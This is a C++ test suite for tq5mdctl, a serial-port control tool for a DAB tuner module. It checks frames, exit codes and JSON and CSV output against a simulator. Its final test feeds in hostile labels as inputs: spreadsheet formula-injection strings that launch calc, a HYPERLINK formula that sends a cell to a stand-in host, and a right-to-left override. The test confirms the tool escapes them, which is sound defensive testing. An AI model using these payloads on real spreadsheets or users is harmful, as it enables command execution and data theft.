// tq5mdctl, the real program against the simulator and pty peers: the frames each command
// sends, the same bytes and frames as the panel's own transfers, an exit status for each kind
// of failure, and module text that stays valid JSON and safe CSV.
#include "res/resource.h"
#include "sim/module_simulator.h"
#include "support/device_holder.h"
#include "support/panel_fixture.h"
#include "support/program_run.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <algorithm>
#include <cctype>
#include <csignal>
#include <filesystem>
#include <map>
#include <sys/stat.h>
#include <sys/wait.h>

namespace {

using Json = nlohmann::json;

ProgramResult Ctl(const std::vector<std::string>& args, const std::string& input = {})
{
    return RunProgram(TQ5MDCTL_PROGRAM, args, input);
}

std::string Log(const std::string& path) { return ReadWholeFile(path); }

// The records of CSV text as a spreadsheet reads them: quoted fields, doubled quotes.
std::vector<std::vector<std::string>> ReadCsv(const std::string& text)
{
    std::vector<std::vector<std::string>> records(1, std::vector<std::string>(1));
    bool quoted = false;
    for (size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        std::string& field = records.back().back();
        if (quoted && c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
            field += '"';
            ++i;
        } else if (c == '"') {
            quoted = !quoted;
        } else if (!quoted && c == ',') {
            records.back().emplace_back();
        } else if (!quoted && c == '\n') {
            records.emplace_back(1);
        } else {
            field += c;
        }
    }
    if (records.back() == std::vector<std::string>(1)) records.pop_back();
    return records;
}

// A simulator linked as com5 of the test's folder, its received frames logged.
class CtlOnSimulator : public testing::Test {
protected:
    explicit CtlOnSimulator(CSimulatorOptions options = {})
        : sim(WithLog(std::move(options)))
    {
    }
    void SetUp() override
    {
        sim.Start();
        sim.LinkAs(5);
    }
    CSimulatorOptions WithLog(CSimulatorOptions options)
    {
        options.logPath = home.path() + "/frames.log";
        return options;
    }
    std::string Frames() const { return Log(home.path() + "/frames.log"); }

    TempHome home;
    CModuleSimulator sim;
};

TEST_F(CtlOnSimulator, EachCommandSendsThePanelsFramesByteForByte)
{
    const std::string project = home.path() + "/p.TQ5M";
    WriteWholeFile(project,
                   "1,6,0,1,513,One\r\n1,25,0,1,1,0,0,0\r\n1,25,0,2,513,0,0,0\r\n1,25,0,3,1,20,0,0\r\n"
                   "1,25,0,6,1,20,0,0\r\n2,25,0,1,0,0,0,0\r\n2,25,0,2,514,0,0,0\r\n2,25,0,3,0,0,0,0\r\n"
                   "2,25,0,6,0,45,0,0\r\n");
    const struct {
        std::vector<std::string> args;
        std::string frames;
    } cases[] = {
        {{"services"}, "*0,6\r"},
        {{"info"}, "*0,1\r*1,1\r*2,1\r*1,4\r*2,4\r*1,8\r*2,8\r*1,15\r*2,15\r"},
        {{"signal"}, "*1,4\r*2,4\r*1,15\r*2,15\r"},
        {{"backup", home.path() + "/b.TQ5M"}, "*0,6\r*0,25\r"},
        {{"restore", project},
         "*1,25,1,1,0,0\r*1,25,2,513,0,0\r*1,25,3,1,0,0\r*1,25,4,1,5,0\r*1,25,6,1,20,0\r"
         "*2,25,1,0,0,0\r*2,25,2,514,0,0\r*2,25,4,1,5,0\r*2,25,3,0,0,0\r*2,25,6,0,45,0\r"},
        {{"reset", "--yes"}, "*0,13\r"},
        {{"send", "1,4", "2,99,x,y", "-3,7"}, "*1,4\r*2,99,x,y\r*-3,7\r"},
    };
    for (const auto& c : cases) {
        const size_t before = Frames().size();
        std::vector<std::string> args{"-p", "5", "--timeout", "1"};
        args.insert(args.end(), c.args.begin(), c.args.end());
        const ProgramResult run = Ctl(args);
        EXPECT_TRUE(run.status == 0 || (c.args[0] == "send" && run.status == 4))
            << c.args[0] << ": " << run.err;
        EXPECT_EQ(Frames().substr(before), c.frames) << c.args[0];
    }
}

TEST_F(CtlOnSimulator, AnswersInTheFormsScriptsRead)
{
    const ProgramResult services = Ctl({"-p", "5", "--json", "services"});
    ASSERT_EQ(services.status, 0) << services.err;
    const Json list = Json::parse(services.out);
    ASSERT_EQ(list.size(), sim.Services().size());
    for (const Json& s : list) {
        EXPECT_TRUE(s["sid"].is_number_integer());
        EXPECT_TRUE(s["label"].is_string());
    }

    const ProgramResult info = Ctl({"-p", "5", "--json", "info"});
    ASSERT_EQ(info.status, 0) << info.err;
    const Json i = Json::parse(info.out);
    EXPECT_EQ(i["system_version"], sim.ModuleVersion());
    ASSERT_EQ(i["tuners"].size(), 2u);
    for (int t = 0; t < 2; ++t) {
        const Json& tuner = i["tuners"][t];
        const CSimTunerState state = sim.Tuner(t + 1);
        EXPECT_EQ(tuner["tuner"], t + 1);
        EXPECT_EQ(tuner["firmware_version"], state.firmwareVersion);
        EXPECT_EQ(tuner["mode"], state.mode);
        EXPECT_EQ(tuner["signal_level"], state.signalLevel);
        EXPECT_EQ(tuner["frequency_khz"], state.frequencyKhz);
    }
    EXPECT_EQ(i["tuners"][0]["mode_name"], "DAB+");

    // One object a line, one line a reply, each tuner's level as the module set it.
    sim.SetSignal(1, 225648, 7);
    const ProgramResult signal = Ctl({"-p", "5", "--json", "signal", "--every", "0.2", "--count", "2"});
    ASSERT_EQ(signal.status, 0) << signal.err;
    std::vector<Json> rows;
    size_t at = 0;
    for (size_t end; (end = signal.out.find('\n', at)) != std::string::npos; at = end + 1)
        rows.push_back(Json::parse(signal.out.substr(at, end - at)));
    ASSERT_EQ(rows.size(), 4u) << signal.out;
    EXPECT_EQ(rows[0]["tuner"], 1);
    EXPECT_EQ(rows[0]["signal_level"], 7);
    EXPECT_EQ(rows[1]["tuner"], 2);
    // ISO 8601 with milliseconds and the offset: d a digit, s a sign, anything else itself.
    const std::string time = rows[0]["time"].get<std::string>(), shape = "dddd-dd-ddTdd:dd:dd.dddsdd:dd";
    ASSERT_EQ(time.size(), shape.size()) << time;
    for (size_t i = 0; i < shape.size(); ++i) {
        const char c = time[i];
        const bool fits = shape[i] == 'd'   ? std::isdigit(static_cast<unsigned char>(c)) != 0
                          : shape[i] == 's' ? c == '+' || c == '-'
                                            : c == shape[i];
        EXPECT_TRUE(fits) << time << " at " << i;
    }

    const ProgramResult csv = Ctl({"-p", "5", "--csv", "signal"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    EXPECT_EQ(csv.out.substr(0, csv.out.find('\n')),
              "time,tuner,level,frequency_khz,mode,label,radio_text,event");
    // A row is a sample: its event cell is empty.
    const size_t headerEnd = csv.out.find('\n');
    const std::string firstRow =
        csv.out.substr(headerEnd + 1, csv.out.find('\n', headerEnd + 1) - headerEnd - 1);
    EXPECT_EQ(std::count(firstRow.begin(), firstRow.end(), ','), 7) << firstRow;
    EXPECT_EQ(firstRow.back(), ',') << firstRow;
}

// The panel and the tool on one simulator: the tool's backup holds the bytes the panel saves
// after "Upload from TQ5MD", and its restore sends the frames of the panel's "Download to
// TQ5MD" for the same file. Labels that sort differently by bytes and by the lists' rule
// (accents, case) show that both put the services in one order.
TEST(CtlAndPanel, BackupAndRestoreAreThePanelsTransfers)
{
    PanelHarness h;
    CModuleSimulator sim;
    sim.SetServices({{0xC221, "Radio Meadow"},
                     {0xC222, "\xC3\x96sterreich 1"},
                     {0xC223, "oldies"},
                     {0xC224, "Zebra"},
                     {0xC225, "\xC3\xA9t\xC3\xA9 FM"},
                     {0xC226, "Echo"}});
    TunerSettings s1{.lock = 1,
                     .monitorDls = 1,
                     .logDls = 0,
                     .rfDebounceSec = 9,
                     .serviceId = 0xC222,
                     .monitorDlsSec = 25};
    TunerSettings s2{.lock = 0,
                     .monitorDls = 0,
                     .logDls = 1,
                     .rfDebounceSec = 3,
                     .serviceId = 0xC226,
                     .monitorDlsSec = 40};
    sim.SetSettings(1, s1);
    sim.SetSettings(2, s2);
    sim.Start();
    h.StartOn(sim.SlavePath());
    sim.LinkAs(5, h.home.path());

    h.Command(IDC_UPLOAD_FROM_TQ5MD, BN_CLICKED);
    ASSERT_TRUE(h.PumpUntil(
        [&] { return h.Entries(IDC_SERVICES_1).size() == 6 && h.panel->settings[1].monitorDlsSec == 40; }));
    const std::string saved = h.home.path() + "/panel.TQ5M";
    h.panel->projectFile.SetFilePath(saved.c_str());
    ASSERT_EQ(h.panel->SaveProject(), 1);

    // The panel opens the file into a new project and downloads it to the module.
    ASSERT_EQ(h.panel->NewProject(), 1);
    h.op.ChooseFile(saved);
    h.panel->OpenProject();
    const size_t before = sim.ReceivedFrames().size();
    h.op.Answer(IDYES);
    h.Command(IDC_DOWNLOAD_TO_TQ5MD, BN_CLICKED);
    ASSERT_TRUE(sim.WaitForFrames(before + 10, std::chrono::seconds(5)));
    const std::vector<std::string> all = sim.ReceivedFrames();
    const std::vector<std::string> panelFrames(all.begin() + static_cast<long>(before), all.end());
    // One line, one program: the panel lets it go for the tool.
    h.Stop();

    const std::string backup = h.home.path() + "/tool.TQ5M";
    const ProgramResult run = Ctl({"-p", "5", "backup", backup});
    ASSERT_EQ(run.status, 0) << run.err;
    EXPECT_EQ(ReadWholeFile(backup), ReadWholeFile(saved));
    EXPECT_NE(ReadWholeFile(saved).find("\xC3\x96sterreich 1"), std::string::npos);

    const ProgramResult restore = Ctl({"-p", "5", "restore", saved});
    ASSERT_EQ(restore.status, 0) << restore.err;
    const std::vector<std::string> after = sim.ReceivedFrames();
    const std::vector<std::string> toolFrames(after.end() - 10, after.end());
    EXPECT_EQ(toolFrames, panelFrames);
    std::string printed;
    for (const std::string& f : toolFrames) printed += "*" + f + "\n";
    EXPECT_EQ(restore.out, printed);
}

// Every exit status from a real cause.
TEST(CtlExitStatus, EachFailureHasItsNumberAndItsReason)
{
    TempHome home;
    CSimulatorOptions refusing;
    refusing.errorRules = {{1, 4, 7}}; // Get Service to Tuner 1: "Tuner is OFF"
    CModuleSimulator sim(refusing);
    sim.Start();
    sim.LinkAs(5, home.path());
    home.LinkDevice(6, home.path() + "/unplugged");
    PtyPeer silent; // a line on which nobody answers
    home.LinkDevice(7, silent.slavePath());
    PtyPeer held;
    home.LinkDevice(8, held.slavePath());
    const pid_t holder = HoldInChild(held.slavePath());
    ASSERT_GT(holder, 0);
    const std::string fifo = home.path() + "/fifo.TQ5M";
    ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);

    const struct {
        std::vector<std::string> args;
        int status;
        std::string said; // on standard error
    } cases[] = {
        {{"-p", "5", "--frobnicate", "services"}, 1, "frobnicate"},
        {{"-p", "5", "reset"}, 1, "add --yes"},
        {{"-p", "5", "send", "x,4"}, 1, "not a frame T,C[,ARGS]: x,4"},
        {{"-p", "6", "services"}, 2, "com6 leads to " + home.path() + "/unplugged (through the link"},
        {{"-p", "8", "services"}, 2, "which is in use by another program"},
        {{"-d", home.path() + "/nothing-here", "services"}, 2, home.path() + "/nothing-here is not there."},
        {{"-t", "127.0.0.1:1", "services"}, 2, "127.0.0.1:1: Connection refused"},
        {{"-p", "7", "--timeout", "0.5", "services"},
         3,
         "No answer from the module to Refresh Services (0.5 s)"},
        {{"-p", "5", "send", "1,4"}, 4, "T1: Get Service = Tuner is OFF"},
        {{"-p", "5", "backup", home.path()}, 5, home.path() + ": Is a directory"},
        {{"-p", "5", "restore", fifo}, 5, fifo + " is a named pipe, not a project file"},
        {{"-p", "5", "restore", "/dev/zero"}, 5, "/dev/zero is a device, not a project file"},
        {{"-p", "5", "restore", home.path() + "/missing.TQ5M"}, 5, "missing.TQ5M: No such file or directory"},
    };
    for (const auto& c : cases) {
        const ProgramResult run = Ctl(c.args);
        EXPECT_EQ(run.status, c.status) << c.args[c.args.size() - 1] << ": " << run.err;
        EXPECT_NE(run.err.find(c.said), std::string::npos) << run.err;
    }
    ::kill(holder, SIGKILL);
    ::waitpid(holder, nullptr, 0);

    // Commands from standard input run on one line; the first failure's status, every command run.
    const size_t before = sim.ReceivedFrames().size();
    const ProgramResult lines =
        Ctl({"-p", "5", "-"}, "# the module's list\nservices\n\n  send 1,4\nbogus\nsend 2,4\n");
    EXPECT_EQ(lines.status, 4) << lines.err;
    const std::vector<std::string> frames = sim.ReceivedFrames();
    EXPECT_EQ(std::vector<std::string>(frames.begin() + static_cast<long>(before), frames.end()),
              (std::vector<std::string>{"0,6", "1,4", "2,4"}));
    EXPECT_NE(lines.err.find("bogus"), std::string::npos);
}

// Labels a module may send: quotes, a spreadsheet's formulas, bytes that are no UTF-8, a
// right-to-left override, a tab and a line feed inside. JSON stays valid and keeps them as
// text; no CSV cell starts a formula; everything printed is UTF-8.
TEST(CtlHostileText, LabelsGiveValidJsonAndSafeCsv)
{
    TempHome home;
    const std::vector<CSimService> hostile = {
        {1, "Quote \"q\" end"},
        {2, "=cmd|' /C calc'!A0"},
        {3, "+cmd|' /C calc'!A0"},
        {4, "-2+3"},
        {5, "@SUM(1+1)"},
        {6, "\tTabbed"},
        {7, "Bad \xFF\xFE bytes"},
        {8, "\xE2\x80\xAE"
            "evil"},
        {9, "line\nfeed"},
        {10, "=HYPERLINK(\"http://example.invalid/\"&A1)"},
    };
    CModuleSimulator sim;
    sim.SetServices(hostile);
    sim.Start();
    sim.LinkAs(5, home.path());

    const ProgramResult json = Ctl({"-p", "5", "--json", "services"});
    ASSERT_EQ(json.status, 0) << json.err;
    const Json list = Json::parse(json.out); // throws on invalid JSON or UTF-8
    std::map<int, std::string> labels;
    for (const Json& s : list) labels[s["sid"].get<int>()] = s["label"].get<std::string>();
    EXPECT_EQ(labels[1], "Quote \"q\" end");
    EXPECT_EQ(labels[2], "=cmd|' /C calc'!A0");
    EXPECT_EQ(labels[7], "Bad \xC3\xBF\xC3\xBE bytes") << "read as Windows-1252, as the lists show it";
    EXPECT_EQ(labels[8], "\xE2\x80\xAE"
                         "evil");
    EXPECT_EQ(labels[9], "line") << "a reply's text ends at a line feed";

    const ProgramResult csv = Ctl({"-p", "5", "--csv", "services"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    std::vector<std::string> cells;
    const auto records = ReadCsv(csv.out);
    for (size_t r = 1; r < records.size(); ++r) cells.push_back(records[r].at(1));
    ASSERT_EQ(cells.size(), hostile.size()) << csv.out;
    for (const std::string& label : cells)
        EXPECT_EQ(std::string("=+-@\t\r").find(label.front()), std::string::npos) << label;
    EXPECT_NO_THROW((void)Json(csv.out).dump()) << "not UTF-8";
    const ProgramResult text = Ctl({"-p", "5", "services"});
    EXPECT_NO_THROW((void)Json(text.out).dump()) << "not UTF-8";
    EXPECT_EQ(text.out.find('\t'), std::string::npos) << "a control character reached the terminal";
}

} // namespace
